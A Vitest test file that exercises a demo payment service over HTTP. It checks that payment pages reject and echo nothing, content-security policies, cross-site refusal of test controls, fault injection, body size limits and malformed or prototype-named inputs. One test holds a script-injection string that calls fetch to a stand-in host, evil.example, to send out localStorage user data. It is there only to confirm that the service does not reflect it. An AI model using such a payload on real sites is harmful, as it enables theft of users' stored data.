/*
 * Checks the demo service over real HTTP, using two instances that run side by side: one with the
 * test controls on, one started without them. Requests go through fetch, apart from one that needs
 * a raw connection to send a body of undeclared length. The checks cover the payment pages, the
 * controls and their queued faults, body size limits and malformed input. Both instances live for
 * the whole run, so state left by one test is seen by the next: a test that changes stored options
 * has to reset them itself.
 */
import http from 'node:http';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startDemoService } from './server.mjs';

let withControls;
let plain;

beforeAll(async () => {
  // Port 0 lets each instance take a free port, so the two never compete for one.
  [withControls, plain] = await Promise.all([
    startDemoService({ port: 0, quiet: true, testControls: true }),
    startDemoService({ port: 0, quiet: true }),
  ]);
});
// If starting failed, both variables are still undefined; the optional calls keep the teardown
// from adding an error of its own.
afterAll(async () => Promise.all([withControls?.close(), plain?.close()]));

/**
 * `init` is spread last, so a caller can add headers and a body or even replace the method. The
 * path must begin with a slash, as the service's address ends with the port.
 */
const post = (service, path, init = {}) => fetch(`${service.url}${path}`, { method: 'POST', ...init });

describe('the card payment page', () => {
  // The leading quote and bracket would end a quoted argument if a page copied this reference into
  // an inline script. It contains slashes, so it is encoded before going into a path; otherwise
  // they would split it into several segments.
  const crafted = "x');fetch('//evil.example/'+localStorage.getItem('quillora.secure.userData'));('";

  it('answers a reference it did not make with a page that echoes nothing of the request', async () => {
    const response = await fetch(`${plain.url}/payment/gateway/${encodeURIComponent(crafted)}`);
    const html = await response.text();
    expect(response.status).toBe(404);
    // Looks for a script tag, an inline handler such as onclick=, or the host name from the
    // reference, in upper or lower case.
    expect(html).not.toMatch(/<script|\son\w+=|evil/i);
    // With `manual`, a redirect would show up as its own status; followed, it would be hidden
    // behind the status of the page it leads to.
    const pay = await post(plain, `/payment/gateway/${encodeURIComponent(crafted)}/pay`, { redirect: 'manual' });
    expect(pay.status).toBe(404);
  });

  it.each([['/payment/gateway/7'], ['/payment/status/success'], ['/app-page/privacy'], ['/blog-page/3']])(
    '%s carries a policy that allows no script',
    async (path) => {
      const response = await fetch(`${plain.url}${path}`);
      const policy = response.headers.get('Content-Security-Policy') ?? '';
      expect(policy).toContain("default-src 'none'");
      // default-src governs scripts only while no script-src is given, so the absence of that
      // directive matters as much as the 'none'.
      expect(policy).not.toMatch(/script-src/);
    },
  );
});

describe('the test controls', () => {
  it.each([
    ['/__test/reset', {}],
    ['/__test/fail', { body: JSON.stringify({ path: '/api/v1/home-page' }) }],
    ['/__test/contact-options', { body: JSON.stringify({ maintenance: 2 }) }],
  ])('%s is not there unless the service was started for tests', async (path, init) => {
    // The bodies are ones the controls would accept, so the 404 speaks for the missing route and
    // not for a rejected payload.
    expect((await post(plain, path, init)).status).toBe(404);
  });

  it('answer a same-origin request when on', async () => {
    const response = await post(withControls, '/__test/reset');
    expect(response.status).toBe(200);
  });

  it.each([
    ['a page of another site', { Origin: 'https://evil.example' }],
    ['a cross-site form post', { 'Sec-Fetch-Site': 'cross-site' }],
    ['a page of a sibling site', { 'Sec-Fetch-Site': 'same-site' }],
  ])('refuse %s', async (_case, headers) => {
    // A browser sends a form of this type to another site without asking first by a preflight, so
    // the service itself has to turn it away. Each row adds a single header, which must be enough
    // for the refusal.
    const response = await post(withControls, '/__test/reset', {
      headers: { 'Content-Type': 'application/x-www-form-urlencoded', ...headers },
      body: 'a=1',
    });
    expect(response.status).toBe(403);
  });

  it('cut a reply after its request was handled: the client gets no reply, the change stays', async () => {
    const json = { headers: { 'Content-Type': 'application/json' } };
    const fail = { path: '/__test/contact-options', fault: 'cut' };
    // This queues the fault for the next request to that path. That request is handled, then loses
    // its reply, and the later read finds its change stored, with the number 7 turned into the
    // text '7'.
    await post(withControls, '/__test/fail', { ...json, body: JSON.stringify(fail) });
    // Reading the JSON is part of the awaited promise, so the test passes whether the connection
    // breaks before the headers or in the middle of the body.
    await expect(
      post(withControls, '/__test/contact-options', { ...json, body: JSON.stringify({ maintenance: 7 }) }).then((r) =>
        r.json(),
      ),
    ).rejects.toThrow();
    const options = await (await fetch(`${withControls.url}/api/v1/contact_options`)).json();
    expect(options.find((option) => option.option_name === 'maintenance')?.value).toBe('7');
    await post(withControls, '/__test/reset');
  });

  it.each([
    ['serverError', undefined, 500, { status: 500, message: 'The service is down for a moment.' }],
    ['refusal', undefined, 200, { status: 400, message: 'The service refused this request.' }],
    ['refusal', 'Full.', 200, { status: 400, message: 'Full.' }],
  ])('answer the named fault %s (message %s)', async (fault, message, status, body) => {
    const json = { headers: { 'Content-Type': 'application/json' } };
    // JSON.stringify drops an undefined message, so the first two rows get the service's own text
    // and the third gets the one it sent. A refusal travels as HTTP 200 with 400 inside the body.
    await post(withControls, '/__test/fail', {
      ...json,
      body: JSON.stringify({ path: '/api/v1/countries', fault, message }),
    });
    const reply = await fetch(`${withControls.url}/api/v1/countries`);
    expect([reply.status, await reply.json()]).toEqual([status, body]);
  });

  it("take a request from the service's own pages", async () => {
    const response = await post(withControls, '/__test/reset', {
      headers: { Origin: withControls.url, 'Sec-Fetch-Site': 'same-origin' },
    });
    expect(response.status).toBe(200);
  });
});

describe('request bodies', () => {
  // No Content-Type is set by hand: fetch adds it along with the boundary it generated. The bytes
  // are all zero, since only the size counts here.
  const multipart = (bytes) => {
    const form = new FormData();
    form.append('photo', new Blob([new Uint8Array(bytes)], { type: 'image/png' }), 'p.png');
    return form;
  };

  it('refuses an upload over the limit with 413 and takes one under it', async () => {
    const big = await post(plain, '/api/v1/update-profile', { body: multipart(6 * 1024 * 1024) });
    expect(big.status).toBe(413);
    const small = await post(plain, '/api/v1/update-profile', { body: multipart(200 * 1024) });
    // Only the size is at issue: the request carries no login, so another kind of refusal would be
    // fine.
    expect(small.status).not.toBe(413);
  });

  it('refuses a form far smaller than an upload', async () => {
    // The same 200 KB that passed as an upload is too much here, so the limit depends on the kind
    // of request.
    const response = await post(plain, '/api/v1/login', {
      headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
      body: `email=${'a'.repeat(200 * 1024)}&password=x`,
    });
    expect(response.status).toBe(413);
  });

  it('refuses a body sent without a length once it passes the limit', async () => {
    // Its own connection: the service stops reading and closes it.
    const status = await new Promise((resolve, reject) => {
      // Chunked encoding declares no length up front, so the service can only find the excess by
      // counting bytes as they arrive.
      const request = http.request(`${plain.url}/api/v1/update-profile`, {
        method: 'POST',
        headers: { 'Content-Type': 'multipart/form-data; boundary=x', 'Transfer-Encoding': 'chunked' },
      });
      request.on('response', (response) => resolve(response.statusCode));
      // A promise settles once: when the 413 has already come in, a later error from the closed
      // connection changes nothing.
      request.on('error', reject);
      const chunk = Buffer.alloc(1024 * 1024);
      // Each write waits for the one before it, so eight chunks of 1 MB go out in turn before the
      // request ends.
      const send = (left) => {
        if (left === 0) return request.end();
        request.write(chunk, () => send(left - 1));
      };
      send(8);
    });
    expect(status).toBe(413);
  });
});

describe('malformed input', () => {
  it.each([
    [
      'a broken multipart body',
      '/api/v1/login',
      'multipart/form-data; boundary=zz',
      '--zz\r\nContent-Disposition: form-da',
    ],
    ['a multipart body without its boundary', '/api/v1/login', 'multipart/form-data', 'email=a'],
    ['broken JSON to a control', '/__test/fail', 'application/json', '{"path": '],
    ['broken JSON to the options', '/__test/contact-options', 'application/json', 'nope'],
  ])('%s answers 400', async (_case, path, type, body) => {
    // The instance with controls is needed because two of the paths are controls, which would
    // answer 404 on the other one.
    const response = await post(withControls, path, { headers: { 'Content-Type': type }, body });
    expect(response.status).toBe(400);
  });

  // Plain objects inherit these names, so a bare lookup by page name would find something where no
  // page exists. The expected reply is HTTP 200 with 422 in its body.
  it.each(['__proto__', 'constructor', 'toString'])('page=%s is a page like any other missing one', async (page) => {
    const response = await fetch(`${plain.url}/api/v1/programs?page=${page}`);
    expect(response.status).toBe(200);
    expect(await response.json()).toMatchObject({ status: 422 });
  });

  // The same inherited names, this time as a slug, where the HTTP status itself must be 404.
  it.each(['constructor', '__proto__', 'hasOwnProperty'])('the page named %s is not found', async (slug) => {
    expect((await fetch(`${plain.url}/app-page/${slug}`)).status).toBe(404);
  });
});
